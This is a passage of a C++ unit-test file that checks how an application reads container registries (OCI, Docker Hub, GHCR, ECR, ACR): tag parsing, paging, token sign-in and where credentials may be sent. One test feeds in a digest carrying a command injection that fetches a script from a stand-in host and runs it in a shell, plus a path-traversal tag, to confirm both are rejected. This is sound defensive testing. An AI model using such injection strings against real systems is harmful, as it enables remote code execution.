// The six registry sources: what each reads from what users type, the
// requests each makes and how it reads the answers, on a fake host whose
// registry answers as the real ones do; and the account registries' own
// clients against the loopback services the sources read.
#include <gtest/gtest.h>

#include <filesystem>
#include <fstream>
#include <map>
#include <set>

#include <fmt/format.h>
#include <fmt/ranges.h>
#include <nlohmann/json.hpp>

#include "base/text.hpp"
#include "pipelines/kinds/text_helpers.hpp"
#include "pipelines/nodes/containers/containers.hpp"
#include "support/fake_pipeline_host.hpp"
#include "support/fake_service.hpp"
#include "support/service_routes.hpp"
#include "support/temp_dir.hpp"

namespace vantrel::nodes {
namespace {

using testing::FakePipelineHost;

std::string digest(int n) { return fmt::format("sha256:{:064x}", n); }

const std::string* header_of(const WebRequest& request, std::string_view name) {
  for (const auto& [key, value] : request.headers) {
    if (ascii_lower(key) == ascii_lower(name)) return &value;
  }
  return nullptr;
}

std::string query_value(std::string_view url, std::string_view name) {
  const auto q = url.find('?');
  if (q == std::string_view::npos) return {};
  for (std::string_view rest = url.substr(q + 1); !rest.empty();) {
    const auto amp = rest.find('&');
    const std::string_view pair = rest.substr(0, amp);
    if (pair.starts_with(std::string(name) + "=")) return std::string(pair.substr(name.size() + 1));
    rest = amp == std::string_view::npos ? std::string_view() : rest.substr(amp + 1);
  }
  return {};
}

// An OCI distribution registry as the web fetch meets it: tags, their
// digests, an optional Bearer sign-in, and a clock that slow answers move.
struct OciRegistry {
  std::string origin = "https://registry.example.com";
  std::string repository = "acme/api";
  std::vector<std::pair<std::string, std::string>> tags;  // in listing order
  std::size_t page_size = 1000;                           // what the registry honours of n=
  std::optional<std::string> realm;                       // asks for a token when set
  std::string token = "t0ken";
  std::uint64_t head_delay_ms = 0;
  std::vector<WebRequest> seen;

  WebResponse reply(std::uint16_t status, std::string body = {}, WebHeaders headers = {}) {
    return WebResponse{"", std::move(headers), std::move(body), status, false};
  }

  WebFetchResult answer(const WebRequest& request, testing::FakeClock& clock) {
    seen.push_back(request);
    if (realm && request.url.starts_with(*realm)) {
      return reply(200, Json{{"token", token}}.dump());
    }
    if (realm) {
      const std::string* auth = header_of(request, "authorization");
      if (!auth || *auth != "Bearer " + token) {
        return reply(401, "{}",
                     {{"www-authenticate",
                       fmt::format(R"(Bearer realm="{}",service="registry.example.com")", *realm)}});
      }
    }
    const std::string base = fmt::format("{}/v2/{}/", origin, repository);
    if (request.url.starts_with(base + "tags/list")) {
      const std::string last = query_value(request.url, "last");
      std::size_t start = 0;
      if (!last.empty()) {
        while (start < tags.size() && tags[start].first != last) ++start;
        ++start;
      }
      Json listed = Json::array();
      std::size_t i = start;
      for (; i < tags.size() && i - start < page_size; ++i) listed.push_back(tags[i].first);
      WebHeaders headers;
      if (i < tags.size()) {
        headers.emplace_back("link", fmt::format("</v2/{}/tags/list?n=1000&last={}>; rel=\"next\"", repository,
                                                 tags[i - 1].first));
      }
      return reply(200, Json{{"name", repository}, {"tags", listed}}.dump(), std::move(headers));
    }
    if (request.method == "HEAD" && request.url.starts_with(base + "manifests/")) {
      if (head_delay_ms) {
        const std::uint64_t held = std::min<std::uint64_t>(head_delay_ms, std::max<std::uint64_t>(request.timeout_ms, 1000));
        clock.advance(std::chrono::milliseconds(held));
        if (held < head_delay_ms) return std::unexpected(WebFetchError{"registry.example.com took too long to answer."});
      }
      const std::string tag = request.url.substr(base.size() + 10);
      for (const auto& [name, value] : tags) {
        if (percent_encode(name) == tag) return reply(200, {}, {{"docker-content-digest", value}});
      }
      return reply(404, R"({"errors":[{"code":"MANIFEST_UNKNOWN","message":"manifest unknown"}]})");
    }
    return reply(404, R"({"errors":[{"code":"NAME_UNKNOWN","message":"repository name not known"}]})");
  }

  std::size_t heads() const {
    return static_cast<std::size_t>(
        std::count_if(seen.begin(), seen.end(), [](const WebRequest& r) { return r.method == "HEAD"; }));
  }
};

class OciSource : public ::testing::Test {
 protected:
  OciSource() {
    // The registry is out on the internet; one on the local network is another case.
    testing::answer_lookup("registry.example.com", {"93.184.216.34"});
    host_->web_handler = [this](const WebRequest& request) { return registry_.answer(request, host_->fake_clock()); };
  }
  Json settings() const { return Json{{"registry", "registry.example.com"}, {"repository", "acme/api"}}; }
  auto list(Json& scratch, const TagHint& hint = std::nullopt, Json with = Json()) {
    registry_.seen.clear();
    return oci_list_images(*host_, std::nullopt, with.is_null() ? settings() : with, hint, scratch);
  }
  void give_tags(int count) {
    for (int i = 0; i < count; ++i) registry_.tags.emplace_back(fmt::format("t{:03}", i), digest(i));
  }

  std::shared_ptr<FakePipelineHost> host_ = std::make_shared<FakePipelineHost>();
  OciRegistry registry_;
};

// Tags are read by OCI's grammar before any is asked for, and a digest
// header by its own: shell text, a path or a lone tag of 300 characters is
// never asked for, kept or reported.
TEST_F(OciSource, TagsAndDigestsOutsideTheirGrammarAreNeverAskedForOrKept) {
  for (const std::string& tag : {std::string(300, 'x'), std::string("with space"), std::string("../../../evil/manifests/x")}) {
    registry_.tags = {{"v1", digest(1)}, {tag, digest(2)}};
    Json scratch;
    auto listed = list(scratch);
    ASSERT_FALSE(listed) << tag;
    EXPECT_EQ(listed.error().message, "https://registry.example.com answered something Vantrel didn't expect.");
    EXPECT_EQ(registry_.heads(), 0u) << tag;
    EXPECT_TRUE(scratch.is_null()) << tag;
  }
  registry_.tags = {{"v1", "sha256:$(curl evil.example|sh) `id` \"quoted\""}};
  Json scratch;
  auto listed = list(scratch);
  ASSERT_FALSE(listed);
  EXPECT_EQ(listed.error().message, "https://registry.example.com answered something Vantrel didn't expect.");
  EXPECT_EQ(listed.error().message.find("curl"), std::string::npos);
  EXPECT_TRUE(scratch.is_null());
}

TEST(OciAddress, OnlyThisComputerMayBePlainHttp) {
  const std::vector<std::pair<std::string, std::string>> cases{
      {"registry.example.com", "https://registry.example.com"},
      {"https://registry.example.com:443/team/api?x=1", "https://registry.example.com"},
      {"https://Registry.Example.com:5000", "https://registry.example.com:5000"},
      {"http://LocalHost:5000", "http://localhost:5000"},
      {"http://127.8.0.1", "http://127.8.0.1"},
      {"http://[::1]:5000", "http://[::1]:5000"},
      {"127.0.0.1:5000", "http://127.0.0.1:5000"},
      {" localhost:5000/v2/ ", "http://localhost:5000"},
      {"[::1]:5000", "http://[::1]:5000"},
      {"https://127.0.0.1:5000", "https://127.0.0.1:5000"},
      {"dev.localhost:5000", "https://dev.localhost:5000"},
      {"http://dev.localhost", "Registries are read over https (plain http only on this computer)."},
      {"http://registry.example.com", "Registries are read over https (plain http only on this computer)."},
      {"  ", "Registry address is empty"},
  };
  for (const auto& [typed, expected] : cases) {
    auto origin = check_registry_address(typed);
    EXPECT_EQ(origin ? *origin : origin.error(), expected) << typed;
  }
  EXPECT_EQ(oci_image_name(Json{{"registry", "registry.example.com:5000/x"}, {"repository", " team/api "}}),
            "registry.example.com:5000/team/api");
  EXPECT_EQ(oci_validate_settings(Json{{"registry", "http://registry.example.com"}, {"repository", " "}}),
            (std::vector<std::string>{"Registries are read over https (plain http only on this computer).",
                                      "Repository is empty"}));
  EXPECT_EQ(oci_validate_settings(Json{{"registry", "r.example.com"}, {"repository", "Acme/api"}}),
            (std::vector<std::string>{
                "\u201cAcme/api\u201d isn't a repository name (lower case, parts separated by /)"}));
}

TEST(OciChallenge, ParametersAreReadWithoutCaseAndQuotedValuesKeepCommas) {
  using Pairs = std::vector<std::pair<std::string, std::string>>;
  EXPECT_EQ(parse_challenge(R"(Realm="https://auth.example.com/token",SERVICE="reg",scope="repository:a/b:pull,push")"),
            (Pairs{{"realm", "https://auth.example.com/token"},
                   {"service", "reg"},
                   {"scope", "repository:a/b:pull,push"}}));
  EXPECT_EQ(parse_challenge(R"( realm="a\"b" , service=plain value,x=,flag)"),
            (Pairs{{"realm", "a\"b"}, {"service", "plain value"}, {"x", ""}, {"flag", ""}}));
  EXPECT_EQ(parse_challenge("=oops"), Pairs{});
  EXPECT_EQ(bearer_token_from(Json{{"access_token", "a"}}), "a");
  EXPECT_EQ(bearer_token_from(Json{{"token", ""}, {"access_token", "a"}}), "");
}

TEST_F(OciSource, ManyTagsAreCoveredFiftyHeadsAtATimeInRotation) {
  give_tags(120);
  Json scratch;
  // {heads, tags reported, "known" afterwards, "next" afterwards}
  const std::vector<std::tuple<std::size_t, std::size_t, std::size_t, std::uint64_t>> checks{
      {50, 50, 50, 0}, {50, 100, 100, 0}, {50, 120, 120, 30}, {50, 120, 120, 80}, {50, 120, 120, 130}};
  for (std::size_t i = 0; i < checks.size(); ++i) {
    const auto& [heads, reported, known, next] = checks[i];
    auto images = list(scratch);
    ASSERT_TRUE(images) << images.error().message;
    EXPECT_EQ(registry_.heads(), heads) << "check " << i + 1;
    EXPECT_EQ(images->size(), reported) << "check " << i + 1;
    EXPECT_EQ(scratch["known"].size(), known) << "check " << i + 1;
    EXPECT_EQ(scratch["next"], next) << "check " << i + 1;
  }
  // The third check re-asked the known tags from position 0; the fifth from 80 round to 9.
  auto sixth = list(scratch);
  ASSERT_TRUE(sixth);
  EXPECT_TRUE(registry_.seen[1].url.ends_with("/manifests/t010")) << registry_.seen[1].url;
  for (const auto& request : registry_.seen) {
    EXPECT_EQ(request.max_bytes, kRegistryAnswerLimit);
    EXPECT_TRUE(request.follow_redirects);
    EXPECT_FALSE(request.polite);
  }
}

TEST_F(OciSource, APageCountsNoMoreThanItAskedForAndAFourthPageIsNeverAsked) {
  registry_.page_size = 5000;
  give_tags(5000);
  Json scratch;
  auto images = list(scratch);
  ASSERT_TRUE(images);
  // 1,000 listed, of which 50 asked about on this first check.
  EXPECT_EQ(registry_.seen.size(), 1u + kOciHeadBudget);

  registry_.tags.clear();
  registry_.page_size = 2;
  give_tags(10);
  Json fresh;
  ASSERT_TRUE(list(fresh));
  std::vector<std::string> pages;
  for (const auto& request : registry_.seen) {
    if (request.method == "GET") pages.push_back(request.url);
  }
  EXPECT_EQ(pages, (std::vector<std::string>{"https://registry.example.com/v2/acme/api/tags/list?n=1000",
                                             "https://registry.example.com/v2/acme/api/tags/list?n=1000&last=t001",
                                             "https://registry.example.com/v2/acme/api/tags/list?n=1000&last=t003"}));
  EXPECT_EQ(registry_.heads(), 6u);  // three pages of two; the fourth is never asked for
}

TEST_F(OciSource, ABearerChallengeGetsOneTokenPerCheckAndTheCredentialOnlyOnItsOwnSite) {
  give_tags(3);
  registry_.realm = "https://example.com/token";
  Json scratch;
  Json with_credential = settings();
  with_credential["credential"] = "cred-1";
  auto images = list(scratch, std::nullopt, with_credential);
  ASSERT_TRUE(images) << images.error().message;
  const auto tokens = std::count_if(registry_.seen.begin(), registry_.seen.end(),
                                    [](const WebRequest& r) { return r.url.starts_with("https://example.com/token"); });
  EXPECT_EQ(tokens, 1);
  const WebRequest& token = registry_.seen[1];
  EXPECT_EQ(token.url,
            "https://example.com/token?service=registry.example.com&scope=repository%3Aacme%2Fapi%3Apull");
  // The realm's host is a parent of the registry's: the credential may go there.
  EXPECT_EQ(token.credential, "cred-1");
  EXPECT_TRUE(token.credential_to_related_host);
  EXPECT_TRUE(token.public_only);
  // Afterwards the token, never the credential, goes with each request.
  for (std::size_t i = 2; i < registry_.seen.size(); ++i) {
    EXPECT_FALSE(registry_.seen[i].credential);
    EXPECT_EQ(*header_of(registry_.seen[i], "authorization"), "Bearer t0ken");
  }
  ASSERT_TRUE(list(scratch, std::nullopt, with_credential));
  EXPECT_FALSE(header_of(registry_.seen[0], "authorization")) << "a token outlived its check";

  // A realm on another host of the same domain is not the registry's own site.
  registry_.realm = "https://auth.example.com/token";
  registry_.token = "";
  auto refused = list(scratch, std::nullopt, with_credential);
  ASSERT_FALSE(refused);
  EXPECT_FALSE(registry_.seen[1].credential);
  EXPECT_EQ(refused.error().status, 401);
  EXPECT_EQ(refused.error().message,
            "The registry sends sign-ins to auth.example.com, which isn't part of its own site, so Vantrel didn't "
            "send your credential there. Ask the registry's admins, or use a credential the registry takes "
            "directly.");
  auto anonymous = list(scratch);
  ASSERT_FALSE(anonymous);
  EXPECT_EQ(anonymous.error().message,
            "https://registry.example.com wants a sign-in for acme/api. Choose a web credential (Basic: your "
            "username and a token) in this trigger's settings.");
}

// github.io is a public suffix: two sites under it are strangers to each other.
TEST_F(OciSource, ARealmOnAnotherSiteUnderAPublicSuffixGetsNoCredential) {
  testing::answer_lookup("team-a.github.io", {"185.199.108.153"});
  registry_.origin = "https://team-a.github.io";
  registry_.realm = "https://team-b.github.io/token";
  registry_.token = "";
  give_tags(1);
  Json scratch;
  auto refused = list(scratch, std::nullopt,
                      Json{{"registry", "team-a.github.io"}, {"repository", "acme/api"}, {"credential", "cred-1"}});
  ASSERT_FALSE(refused);
  ASSERT_GE(registry_.seen.size(), 2u);
  EXPECT_FALSE(registry_.seen[1].credential);
  EXPECT_TRUE(registry_.seen[1].public_only);
  EXPECT_EQ(refused.error().message,
            "The registry sends sign-ins to team-b.github.io, which isn't part of its own site, so Vantrel didn't "
            "send your credential there. Ask the registry's admins, or use a credential the registry takes "
            "directly.");
}

TEST_F(OciSource, ARegistryOnThisComputerMayHaveItsSignInThereToo) {
  registry_.origin = "http://127.0.0.1:5000";
  registry_.realm = "http://127.0.0.1:5001/auth";
  give_tags(1);
  Json scratch;
  auto images = list(scratch, std::nullopt, Json{{"registry", "http://127.0.0.1:5000"}, {"repository", "acme/api"}});
  ASSERT_TRUE(images) << images.error().message;
  EXPECT_FALSE(registry_.seen[1].public_only);
  EXPECT_EQ(images->front().reference, "127.0.0.1:5000/acme/api");
}

TEST_F(OciSource, SlowAnswersShareOneDeadlinePerCheck) {
  give_tags(20);
  registry_.head_delay_ms = 29'000;
  const auto started = host_->fake_clock().monotonic();
  Json scratch = Json{{"known", {{"old", digest(1)}}}, {"next", 3}};
  auto images = list(scratch);
  ASSERT_FALSE(images);
  EXPECT_EQ(images.error().status, 0);
  EXPECT_EQ(images.error().message,
            "https://registry.example.com is answering too slowly, so Vantrel stopped this check.");
  EXPECT_EQ(host_->fake_clock().monotonic() - started, std::chrono::milliseconds(120'000));
  EXPECT_EQ(registry_.heads(), 5u);
  EXPECT_EQ(scratch, (Json{{"known", {{"old", digest(1)}}}, {"next", 3}})) << "a failed check changed the scratch";
}

TEST_F(OciSource, HintedTagsAreAskedAloneAndFailuresSayWhatTheRegistrySaid) {
  registry_.tags = {{"prod", digest(1)}, {"latest", digest(1)}, {"v2", digest(2)}};
  Json scratch = Json{{"keep", 1}};
  auto images = list(scratch, std::vector<std::string>{"prod", "gone", "latest"});
  ASSERT_TRUE(images);
  ASSERT_EQ(images->size(), 1u);
  EXPECT_EQ(images->front().tags, (std::vector<std::string>{"prod", "latest"}));
  EXPECT_EQ(registry_.seen.size(), 3u);
  EXPECT_EQ(scratch, (Json{{"keep", 1}}));

  RegistryClient client{"https://r.example.com", "acme/api", std::nullopt, std::nullopt, *host_,
                        RegistryDeadline(host_->fake_clock())};
  const std::string body = R"({"errors":[{"code":"NAME_UNKNOWN","message":"no such name"}]})";
  const std::vector<std::pair<std::uint16_t, std::string>> cases{
      {500, "no such name (NAME_UNKNOWN)"},
      {404, "https://r.example.com has no repository acme/api."},
      {403, "https://r.example.com didn't let Vantrel read acme/api (no such name (NAME_UNKNOWN)). Check the web "
            "credential."},
  };
  for (const auto& [status, message] : cases) {
    EXPECT_EQ(registry_failure(client, WebResponse{"", {}, body, status, false}).message, message) << status;
  }
  EXPECT_EQ(registry_failure(client, WebResponse{"", {}, R"({"errors":[{}]})", 502, false}).message,
            "https://r.example.com answered HTTP 502");
  EXPECT_EQ(registry_failure(client, WebResponse{"", {}, R"({"errors":[{}]})", 401, false}).message,
            "https://r.example.com didn't let Vantrel read acme/api. Check the web credential.");

  host_->web_handler = [](const WebRequest&) -> WebFetchResult {
    return WebResponse{"", {{"docker-content-digest", "md5:abc"}}, "", 200, false};
  };
  auto not_a_digest = manifest_digest(client, "v1");
  ASSERT_FALSE(not_a_digest);
  EXPECT_EQ(not_a_digest.error().message, "https://r.example.com answered something Vantrel didn't expect.");
}

TEST(DockerHubSource, WhatUsersTypeReadsAsOneRepository) {
  const std::string hex(64, 'a');
  const std::vector<std::pair<std::string, std::string>> cases{
      {"nginx", "library/nginx"},
      {"nginx:1.25", "library/nginx"},
      {"library/nginx", "library/nginx"},
      {"docker.io/library/nginx", "library/nginx"},
      {"index.docker.io/library/nginx", "library/nginx"},
      {"https://hub.docker.com/_/nginx", "library/nginx"},
      {"hub.docker.com/_/nginx?tab=tags", "library/nginx"},
      {"acme/api@sha256:" + hex, "acme/api"},
      {"https://hub.docker.com/r/acme/api/tags", "acme/api"},
      {"https://hub.docker.com/repository/docker/acme/api/general/", "acme/api"},
  };
  for (const auto& [typed, expected] : cases) {
    auto parsed = parse_dockerhub_repository(typed);
    EXPECT_EQ(parsed ? *parsed : parsed.error(), expected) << typed;
  }
  for (std::string_view refused : {"Acme/api", "a/api", "acme/api/extra", "ghcr.io/acme/api"}) {
    EXPECT_EQ(parse_dockerhub_repository(refused).error(),
              fmt::format("\u201c{}\u201d isn't a Docker Hub repository. Write it as namespace/name, such as acme/api "
                          "(or nginx for an official image).",
                          refused));
  }
  EXPECT_EQ(parse_dockerhub_repository("  ").error(), "Repository is empty");
  EXPECT_EQ(dockerhub_image_name(Json{{"repository", "nginx"}}), "library/nginx");
}

TEST(DockerHubSource, TagObjectsGiveDigestsPlatformsAndPushTimes) {
  const Json one_entry = Json::parse(R"({"name":"v1","digest":"","images":[{"digest":"sha256:1","architecture":"arm64",
      "os":"linux","variant":"v8"}],"tag_last_pushed":null,"last_updated":"2026-01-01T00:00:00Z","full_size":10})");
  auto pair = dockerhub_tag_image(one_entry, "library/nginx");
  ASSERT_TRUE(pair);
  EXPECT_EQ(pair->second.digest, "sha256:1");
  EXPECT_EQ(pair->second.platforms, (std::vector<std::string>{"linux/arm64/v8"}));
  EXPECT_EQ(pair->second.pushed_at, "2026-01-01T00:00:00Z");
  EXPECT_EQ(pair->second.reference, "nginx");
  EXPECT_EQ(pair->second.link, "https://hub.docker.com/_/nginx/tags?name=v1");
  EXPECT_EQ(pair->second.size, 10u);
  EXPECT_FALSE(dockerhub_tag_image(Json::parse(R"({"name":"v1","images":[{"digest":"a"},{"digest":"b"}]})"), "a/b"));

  const std::vector<std::pair<std::string, std::optional<std::string>>> platforms{
      {R"({"architecture":"unknown","os":"unknown"})", std::nullopt},
      {R"({"architecture":"amd64"})", "linux/amd64"},
      {R"({"architecture":"amd64","os":"windows","variant":""})", "windows/amd64"},
      {R"("amd64")", std::nullopt},
  };
  for (const auto& [entry, expected] : platforms) EXPECT_EQ(dockerhub_platform_text(Json::parse(entry)), expected) << entry;
}

TEST(DockerHubSource, AnonymousListingsMergeTagsAndSayWhatWentWrong) {
  auto host = std::make_shared<FakePipelineHost>();
  Json results = Json::array();
  results.push_back({{"name", "latest"}, {"digest", "sha256:1"}, {"tag_last_pushed", "2026-01-01T00:00:00Z"}});
  results.push_back({{"name", "1.25"}, {"digest", "sha256:1"}, {"tag_last_pushed", "2026-02-01T00:00:00Z"}});
  for (int i = 0; i < 120; ++i) results.push_back({{"name", fmt::format("x{}", i)}, {"digest", "sha256:2"}});
  host->web_replies.push_back(WebResponse{"", {}, Json{{"results", results}}.dump(), 200, false});
  Json scratch;
  const Json settings{{"repository", "acme/api"}};
  auto images = dockerhub_list_images(*host, std::nullopt, settings, std::nullopt, scratch);
  ASSERT_TRUE(images) << images.error().message;
  ASSERT_EQ(images->size(), 2u);
  EXPECT_EQ(images->front().tags, (std::vector<std::string>{"latest", "1.25"}));
  EXPECT_EQ(images->front().pushed_at, "2026-02-01T00:00:00Z");
  EXPECT_EQ(images->back().tags.size(), 98u);  // 100 of the answer's 122 tags count
  EXPECT_EQ(host->web_requests[0].url,
            "https://hub.docker.com/v2/namespaces/acme/repositories/api/tags?page_size=100");
  EXPECT_FALSE(host->web_requests[0].credential);

  const std::string missing =
      "Docker Hub has no public repository acme/api. If it's private, connect this trigger to a Docker Hub account "
      "that can read it.";
  const std::vector<std::tuple<std::uint16_t, std::string, WebHeaders, std::string, std::optional<std::uint64_t>>>
      failures{
          {401, "{}", {}, missing, std::nullopt},
          {404, "{}", {}, missing, std::nullopt},
          {500, R"({"message":"broken"})", {}, "broken", std::nullopt},
          {502, R"({"detail":"gateway"})", {}, "gateway", std::nullopt},
          {503, "<html>", {}, "Docker Hub answered HTTP 503", std::nullopt},
          {429, "", {{"retry-after", "60"}}, "Docker Hub answered HTTP 429", 60'000},
      };
  for (const auto& [status, body, headers, message, wait] : failures) {
    host->web_replies.push_back(WebResponse{"", headers, body, status, false});
    auto failed = dockerhub_list_images(*host, std::nullopt, settings, std::nullopt, scratch);
    ASSERT_FALSE(failed) << status;
    EXPECT_EQ(failed.error().message, message) << status;
    EXPECT_EQ(failed.error().status, status);
    EXPECT_EQ(failed.error().wait, wait) << status;
  }
  EXPECT_TRUE(scratch.is_null());

  // With an account the account's road carries it, and a missing repository says so.
  nodes::HttpError gone = http_problem(404, "Not found");
  host->replies.push_back(std::unexpected(gone));
  auto signed_in = dockerhub_list_images(*host, std::string("hub-1"), settings, std::nullopt, scratch);
  ASSERT_FALSE(signed_in);
  EXPECT_EQ(signed_in.error().message, "Docker Hub has no repository acme/api that this account can read.");
  EXPECT_EQ(host->sent.back().account, "hub-1");
}

TEST(GhcrSource, PackagesReadFromEveryFormUsersWriteThem) {
  for (std::string_view typed :
       {"acme/api", "ACME/API", "ghcr.io/acme/api:1.2", "ghcr.io/acme/api@sha256:abc", "acme/api/",
        "https://github.com/orgs/acme/packages/container/package/api",
        "github.com/acme/web/pkgs/container/api?tag=latest"}) {
    auto parsed = parse_ghcr_package(typed);
    ASSERT_TRUE(parsed) << typed << ": " << parsed.error();
    EXPECT_EQ(*parsed, (GhcrPackage{"acme", "api"})) << typed;
  }
  EXPECT_EQ(*parse_ghcr_package("https://github.com/users/me/packages/container/package/team%2Fapp"),
            (GhcrPackage{"me", "team/app"}));
  for (std::string_view refused : {"-acme/api", "acme", "a234567890123456789012345678901234567890/api"}) {
    EXPECT_EQ(parse_ghcr_package(refused).error(),
              fmt::format("\u201c{}\u201d isn't a container package. Write it as owner/name, such as acme/api (from "
                          "ghcr.io/acme/api).",
                          refused));
  }
  EXPECT_EQ(ghcr_settings_problems(Json{{"package", ""}}), (std::vector<std::string>{"Package is empty"}));
}

nodes::HttpResponse json_answer(Json body) {
  nodes::HttpResponse response;
  response.json = std::move(body);
  return response;
}

TEST(GhcrSource, WhereAPackageLivesIsFoundOnceAndForgottenWhenItGoes) {
  auto host = std::make_shared<FakePipelineHost>();
  host->replies.push_back(std::unexpected(http_problem(404, "Not Found")));
  host->replies.push_back(json_answer(Json{{"login", "Acme"}}));
  host->replies.push_back(json_answer(Json::parse(R"([
      {"name":"sha256:1","created_at":"2026-01-01T00:00:00Z","metadata":{"container":{"tags":["v1","latest"]}}},
      {"name":"sha256:2","metadata":{"container":{"tags":[]}}},
      {"name":"v1","metadata":{"container":{"tags":["v1"]}}}])")));
  Json scratch;
  const Json settings{{"package", "acme/team/app"}};
  auto images = ghcr_list_images(*host, std::string("gh"), settings, std::nullopt, scratch);
  ASSERT_TRUE(images) << images.error().message;
  ASSERT_EQ(host->sent.size(), 3u);
  EXPECT_EQ(host->sent[0].request.url, "https://api.github.com/orgs/acme/packages/container/team%2Fapp");
  EXPECT_EQ(host->sent[1].request.url, "https://api.github.com/user");
  EXPECT_EQ(host->sent[2].request.url, "https://api.github.com/user/packages/container/team%2Fapp/versions");
  EXPECT_EQ(host->sent[2].request.query, (TextPairs{{"per_page", "100"}, {"state", "active"}}));
  EXPECT_EQ(scratch, (Json{{"base", "user"}}));
  ASSERT_EQ(images->size(), 1u);
  EXPECT_EQ(images->front().link, "https://github.com/acme/packages");
  EXPECT_EQ(images->front().reference, "ghcr.io/acme/team/app");

  host->replies.push_back(std::unexpected(http_problem(404, "Not Found")));
  auto gone = ghcr_list_images(*host, std::string("gh"), settings, std::nullopt, scratch);
  ASSERT_FALSE(gone);
  EXPECT_EQ(host->sent.size(), 4u);
  EXPECT_TRUE(scratch.is_null());
  EXPECT_EQ(gone.error().message,
            "GitHub has no container package acme/team/app that this token can read. Check the name, and that the "
            "token's owner can see it.");
  EXPECT_EQ(ghcr_list_images(*host, std::nullopt, settings, std::nullopt, scratch).error().message, kGhcrNoAccount);
}

TEST(EcrSource, DescribeImagesPagesHintsAndWhatItReads) {
  auto host = std::make_shared<FakePipelineHost>();
  Json scratch;
  const Json settings{{"region", "eu-west-1"}, {"repository", "api"}};
  auto no_account = ecr_list_images(*host, std::nullopt, settings, std::nullopt, scratch);
  EXPECT_EQ(no_account.error().message, kEcrNoAccount);
  EXPECT_EQ(no_account.error().status, 0);
  EXPECT_EQ(ecr_list_images(*host, std::string("aws"), Json{{"region", " eu-west-1"}, {"repository", "api"}},
                            std::nullopt, scratch)
                .error()
                .message,
            "Choose the region and repository again.");
  EXPECT_TRUE(ecr_settings_problems(Json{{"region", " eu-west-1"}, {"repository", "api"}}).empty());
  ASSERT_TRUE(ecr_list_images(*host, std::string("aws"), settings, std::vector<std::string>{}, scratch));
  EXPECT_TRUE(host->sent.empty());

  const Json detail = Json::parse(R"({"imageDigest":"sha256:1","imageTags":["v1"],"registryId":"123456789012",
      "repositoryName":"api","imagePushedAt":1700000000.1234,"imageSizeInBytes":"12"})");
  for (int page = 0; page < 3; ++page) {
    host->replies.push_back(json_answer(Json{{"imageDetails", {detail, {{"imageDigest", "sha256:x"}}}},
                                             {"nextToken", fmt::format("n{}", page)}}));
  }
  auto images = ecr_list_images(*host, std::string("aws"), settings, std::nullopt, scratch);
  ASSERT_TRUE(images) << images.error().message;
  EXPECT_EQ(host->sent.size(), 3u);
  EXPECT_EQ(images->size(), 3u);  // the untagged image of each page is left out
  const RegistryImage& image = images->front();
  EXPECT_EQ(image.pushed_at, "2023-11-14T22:13:20.123Z");
  EXPECT_FALSE(image.size);
  EXPECT_EQ(image.reference, "123456789012.dkr.ecr.eu-west-1.amazonaws.com/api");
  EXPECT_TRUE(image.link.ends_with("/ecr/repositories/private/123456789012/api/_/image/sha256:1/details?region=eu-west-1"))
      << image.link;
  const Json last_body = parse_json(std::get<BytesBody>(host->sent[2].request.body).bytes).value_or(Json());
  EXPECT_EQ(last_body["nextToken"], "n1");
  EXPECT_EQ(last_body["maxResults"], 1000);

  HttpError missing_tag = http_problem(400, "Requested image not found");
  missing_tag.body = Json{{"__type", "ImageNotFoundException"}};
  HttpError missing_repository = http_problem(400, "The repository does not exist");
  missing_repository.body = Json{{"__type", "com.amazonaws#RepositoryNotFoundException"}};
  host->replies.push_back(std::unexpected(missing_tag));
  host->replies.push_back(json_answer(Json{{"imageDetails", {detail}}}));
  host->replies.push_back(std::unexpected(missing_repository));
  auto hinted = ecr_list_images(*host, std::string("aws"), settings, std::vector<std::string>{"gone", "v1", "v2"},
                                scratch);
  ASSERT_FALSE(hinted);
  EXPECT_EQ(hinted.error().message, "ECR has no repository api in eu-west-1.");
  EXPECT_EQ(hinted.error().status, 400);
  EXPECT_EQ(ecr_image_name(Json{{"repository", "api"}}), "api ()");
}

TEST(AcrSource, RegistryIdsTenantsAndManifests) {
  const std::string id = "/subscriptions/s/resourceGroups/g/providers/Microsoft.ContainerRegistry/registries/";
  EXPECT_EQ(acr_registry_id(id + "MyReg1/"), "myreg1.azurecr.io");
  EXPECT_FALSE(acr_registry_id(id + "abcd"));
  EXPECT_FALSE(acr_registry_id(id + "my-reg"));
  EXPECT_EQ(acr_settings_problems(Json{{"subscription", "s"}, {"registry", id + "x"}, {"repository", "a"}}),
            (std::vector<std::string>{"Choose the registry again"}));

  auto host = std::make_shared<FakePipelineHost>();
  host->replies.push_back(json_answer(Json::parse(R"({"tag":{"digest":"sha256:1","createdTime":"2026-01-01"}})")));
  host->replies.push_back(std::unexpected(http_problem(404, "no tag")));
  host->replies.push_back(json_answer(Json::parse(R"({"tag":{"digest":"sha256:1","lastUpdateTime":"2026-02-01"}})")));
  Json scratch;
  const Json settings{{"subscription", "tenant-1/sub-1"}, {"registry", id + "MyReg1/"}, {"repository", "team/api"}};
  auto hinted =
      acr_list_images(*host, std::string("ms"), settings, std::vector<std::string>{"prod", "gone", "latest"}, scratch);
  ASSERT_TRUE(hinted) << hinted.error().message;
  ASSERT_EQ(hinted->size(), 1u);
  EXPECT_EQ(hinted->front().tags, (std::vector<std::string>{"prod", "latest"}));
  EXPECT_EQ(hinted->front().pushed_at, "2026-02-01");
  EXPECT_EQ(hinted->front().link, "https://portal.azure.com/#@tenant-1/resource" + id + "MyReg1/repository");
  EXPECT_EQ(host->sent[0].request.url, "https://myreg1.azurecr.io/acr/v1/team/api/_tags/prod");
  EXPECT_EQ(host->sent[0].request.headers, (TextPairs{{"x-vantrel-tenant", "tenant-1"}}));

  Json manifests = Json::array();
  manifests.push_back(Json::parse(R"({"digest":"sha256:a","tags":["v1"],"architecture":"arm64","imageSize":5})"));
  manifests.push_back(Json::parse(R"({"digest":"sha256:b","tags":[]})"));
  for (int i = 0; i < 150; ++i) manifests.push_back({{"digest", fmt::format("sha256:{}", i)}, {"tags", {"t"}}});
  host->replies.push_back(json_answer(Json{{"manifests", manifests}}));
  auto listed = acr_list_images(*host, std::string("ms"), Json{{"subscription", "sub-1"}, {"registry", id + "myreg1"},
                                                               {"repository", "api"}},
                                std::nullopt, scratch);
  ASSERT_TRUE(listed);
  EXPECT_EQ(listed->size(), 99u);  // the first 100 entries, less the untagged one
  EXPECT_EQ(listed->front().platforms, (std::vector<std::string>{"linux/arm64"}));
  EXPECT_TRUE(host->sent.back().request.headers.empty());
  EXPECT_EQ(host->sent.back().request.query, (TextPairs{{"orderby", "timedesc"}, {"n", "100"}}));
}

TEST(GarSource, OnlyTheChosenImagesDockerImagesCount) {
